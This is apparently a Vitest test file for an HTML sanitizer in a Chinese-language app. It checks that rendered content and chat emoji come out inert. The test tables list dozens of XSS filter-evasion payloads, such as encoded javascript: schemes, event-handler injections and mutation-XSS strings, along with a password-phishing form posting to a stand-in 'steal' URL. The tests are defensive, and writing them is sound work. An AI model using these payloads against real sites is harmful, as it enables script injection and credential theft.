import { describe, expect, test } from 'vitest'
import { plainText, sanitize } from './sanitize'

// jsdom, not happy-dom: under happy-dom DOMPurify lets <script> through, so this table would
// pass for the wrong reason.

const FORBIDDEN_TAGS = 'script, style, link, meta, base, form, input, button, textarea, select, iframe, frame, object, embed, svg, math, noscript'
const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'background', 'poster', 'xlink:href', 'data']

/** What must hold for any output: nothing that runs, restyles the app, takes input or embeds. */
function expectInert(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  expect(box.querySelectorAll(FORBIDDEN_TAGS)).toHaveLength(0)
  for (const el of box.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(/^on/i)
      expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(/^(style|target)$/i)
      if (URL_ATTRS.includes(attr.name.toLowerCase())) {
        // eslint-disable-next-line no-control-regex
        const squeezed = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
        expect(squeezed, `${el.tagName} ${attr.name}`).not.toMatch(/^(javascript|vbscript|data:text|livescript):/)
      }
    }
  }
  return box
}

describe('sanitize: filter-evasion forms', () => {
  test.each([
    ['plain script', '<script>alert(1)</script>'],
    ['script with a source', '<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>'],
    ['script with junk after the name', '<SCRIPT/XSS SRC="https://xss.example/xss.js"></SCRIPT>'],
    ['nested open brackets', '<<SCRIPT>alert("XSS");//\\<</SCRIPT>'],
    ['quotes that close the tag early', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>'],
    ['javascript: in an image', `<IMG SRC="javascript:alert('XSS');">`],
    ['mixed case scheme', `<IMG SRC=JaVaScRiPt:alert('XSS')>`],
    ['decimal entities', '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>'],
    ['padded decimal entities', '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>'],
    ['hex entities without semicolons', '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>'],
    ['an embedded tab', `<IMG SRC="jav\tascript:alert('XSS');">`],
    ['an encoded tab', `<IMG SRC="jav&#x09;ascript:alert('XSS');">`],
    ['an encoded newline', `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`],
    ['spaces and a control character before the scheme', `<IMG SRC=" &#14;  javascript:alert('XSS');">`],
    ['an error handler', '<img src=x onerror=alert(1)>'],
    ['an error handler through a grave accent', '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>'],
    ['a mouse handler', `<IMG onmouseover="alert('xxs')">`],
    ['a handler name full of punctuation', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
    ['an svg load handler', `<svg/onload=alert('XSS')>`],
    ['svg with a script inside', '<svg><script>alert(1)</script></svg>'],
    ['details toggled open', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
    ['an encoded colon in a link', '<a href="javascript&colon;alert(1)">x</a>'],
    ['a link to an HTML data page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['an image input', `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`],
    ['a style sheet link', `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`],
    ['a style import', `<STYLE>@import'https://xss.example/xss.css';</STYLE>`],
    ['a style background', `<STYLE>BODY{background:url("javascript:alert('XSS')")}</STYLE>`],
    ['a refresh to a script', `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`],
    ['a table background', `<TABLE BACKGROUND="javascript:alert('XSS')"><tr><td>x</td></tr></TABLE>`],
    ['a div background image', `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`],
    ['an expression in a style', `<DIV STYLE="width: expression(alert('XSS'));">x</DIV>`],
    ['a base address', `<BASE HREF="javascript:alert('XSS');//">`],
    ['an object', '<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.example/scriptlet.html"></OBJECT>'],
    ['an embed of svg data', '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>'],
    ['an unclosed iframe', '<iframe src=https://xss.example/scriptlet.html <'],
    ['a frameset', '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>'],
    ['mutation through math and style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a form button with its own action', '<button formaction="javascript:alert(1)">x</button>'],
  ])('%s', async (_name, dirty) => {
    expectInert(await sanitize(dirty))
  })
})

describe('sanitize: the content stays in its box', () => {
  test('a full-screen fixed layer loses its style and keeps its words', async () => {
    const box = expectInert(await sanitize('<div style="position:fixed;inset:0;z-index:99999;background:#fff">系统升级，请点此处</div>'))
    expect(box.textContent).toBe('系统升级，请点此处')
    expect(box.querySelector('div')!.getAttribute('style')).toBeNull()
  })

  test("borrowing one of the app's classes is dropped; the chat's emoji class is kept", async () => {
    const box = expectInert(
      await sanitize('<div class="van-overlay app-shell">遮罩</div><img draggable="false" class="emoji" title="微笑" src="/e/1.png" />'),
    )
    expect(box.querySelector('div')!.hasAttribute('class')).toBe(false)
    expect(box.querySelector('img')!.getAttribute('class')).toBe('emoji')
    expect(box.querySelector('img')!.getAttribute('title')).toBe('微笑')
  })

  test('a style sheet that would restyle the app goes, text around it stays', async () => {
    const box = expectInert(await sanitize('<p>规则</p><style>body{display:none}</style><p>说明</p>'))
    expect(box.textContent).toBe('规则说明')
  })

  test('a form asking for a password is taken apart to its words', async () => {
    const box = expectInert(
      await sanitize('<form action="https://elsewhere.example/steal" method="post"><label>密码</label><input type="password" name="pw"><select><option>1</option></select><textarea>x</textarea><button type="submit">登录</button></form>'),
    )
    expect(box.querySelector('label')!.textContent).toBe('密码')
  })

  test('links keep a web address but lose their target and cannot steer the app', async () => {
    const box = expectInert(await sanitize('<a href="https://elsewhere.example/a" target="_top">外链</a>'))
    const a = box.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://elsewhere.example/a')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  test('ordinary rich text comes through whole', async () => {
    const html = '<h3>预约须知</h3><p>请<b>提前</b>十分钟到场。</p><ul><li>一</li><li>二</li></ul><img src="https://cdn.example/a.png" alt="图">'
    expect(await sanitize(html)).toBe(html)
  })

  test.each([null, undefined, 12, { html: '<b>x</b>' }, ['<b>x</b>'], '', '   '])('%j gives the empty text', async (value) => {
    expect(await sanitize(value)).toBe('')
  })
})

describe('plainText', () => {
  test('gives the words only, nothing of scripts or styles', () => {
    expect(plainText('<p>规则<script>alert(1)</script><style>p{}</style><b>说明</b></p>')).toBe('规则说明')
    expect(plainText(5)).toBe('')
  })
})

describe('sanitize: chat text keeps only words and emoji pictures', () => {
  test.each([
    { name: 'an emoji from the chat server', html: '好<img draggable="false" class="emoji" title="微笑" src="/uploads/demo/e.svg" />', imgs: 1, text: '好' },
    { name: 'an emoji from the web', html: '<img class="emoji" title="赞" src="https://cdn.example.com/z.png">', imgs: 1, text: '' },
    { name: 'a picture that is no emoji', html: 'a<img src="https://x.example.com/p.png">b', imgs: 0, text: 'ab' },
    { name: 'an emoji with a script address', html: '<img class="emoji" src="javascript:alert(1)">x', imgs: 0, text: 'x' },
    { name: 'an emoji with a data address', html: '<img class="emoji" src="data:image/svg+xml;base64,PHN2Zz4=">x', imgs: 0, text: 'x' },
    { name: 'an emoji from another host by a protocol-relative address', html: '<img class="emoji" src="//evil.example.com/e.png">x', imgs: 0, text: 'x' },
    { name: 'links, bold and handlers', html: '<a href="https://e.com" onclick="x()"><b>点我</b></a><img class="emoji" src="/e.svg" onerror="x()">', imgs: 1, text: '点我' },
    { name: 'a script', html: '<script>alert(1)</script>文字', imgs: 0, text: '文字' },
    { name: 'an emoji by a relative path with a query', html: '<img class="emoji" src="e/smile.png?v=2">', imgs: 1, text: '' },
    { name: 'an emoji behind a blank and a script address', html: '<img class="emoji" src=" java&#x09;script:alert(1)">x', imgs: 0, text: 'x' },
    { name: 'an emoji from another host by backslashes', html: '<img class="emoji" src="\\\\evil.example.com/e.png">x', imgs: 0, text: 'x' },
  ])('$name', async ({ html, imgs, text }) => {
    const box = expectInert(await sanitize(html, { emojiOnly: true }))
    expect(box.querySelectorAll('*')).toHaveLength(imgs)
    expect([...box.querySelectorAll('img')].every((img) => img.className === 'emoji' && !img.hasAttribute('onerror'))).toBe(true)
    expect(box.textContent).toBe(text)
  })

  test('the ordinary pass after an emoji-only one keeps its pictures', async () => {
    await sanitize('<img class="emoji" src="/e.svg">', { emojiOnly: true })
    expect(await sanitize('<p><img src="https://x.example.com/p.png"></p>')).toContain('<img src="https://x.example.com/p.png">')
  })
})
